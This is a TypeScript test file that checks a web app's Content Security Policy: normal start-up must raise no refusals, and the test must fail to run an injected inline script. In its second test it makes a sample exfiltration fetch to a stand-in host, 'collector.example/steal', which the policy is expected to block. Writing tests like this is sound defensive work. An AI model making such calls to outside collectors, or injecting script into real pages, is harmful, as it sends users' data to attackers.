/*
 * Opens the app through the harness and checks its Content Security Policy from both sides: a
 * normal start must log no refusal, while an injected inline script and a fetch to a foreign host
 * must both fail.
 */
import { describe, expect, it } from 'vitest';
import { CONSENT, openApp } from './harness';

describe('the production page policy', () => {
  it('lets the app start with nothing refused', async () => {
    const { page } = await openApp('/', { localStorage: CONSENT });
    const refused: string[] = [];
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) refused.push(m.text());
    });
    // The listener is attached after openApp has already loaded the page, so the reload repeats
    // the start-up with it listening.
    await page.reload();
    await page.getByTestId('tabbar-page').waitFor();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(refused).toEqual([]);
  });

  it('runs no injected inline script and reaches no other host', async () => {
    const { page } = await openApp('/', { localStorage: CONSENT });
    await page.getByTestId('tabbar-page').waitFor();
    const outcome = await page.evaluate(async () => {
      const w = window as unknown as { __injected?: boolean };
      const s = document.createElement('script');
      // An inline script runs synchronously when inserted, so the flag is settled before the fetch
      // begins.
      s.textContent = 'window.__injected = true';
      document.head.appendChild(s);
      let reached = true;
      try {
        await fetch('https://collector.example/steal?t=1');
      } catch {
        reached = false;
      }
      return { ran: w.__injected === true, reached };
    });
    expect(outcome).toEqual({ ran: false, reached: false });
  });
});
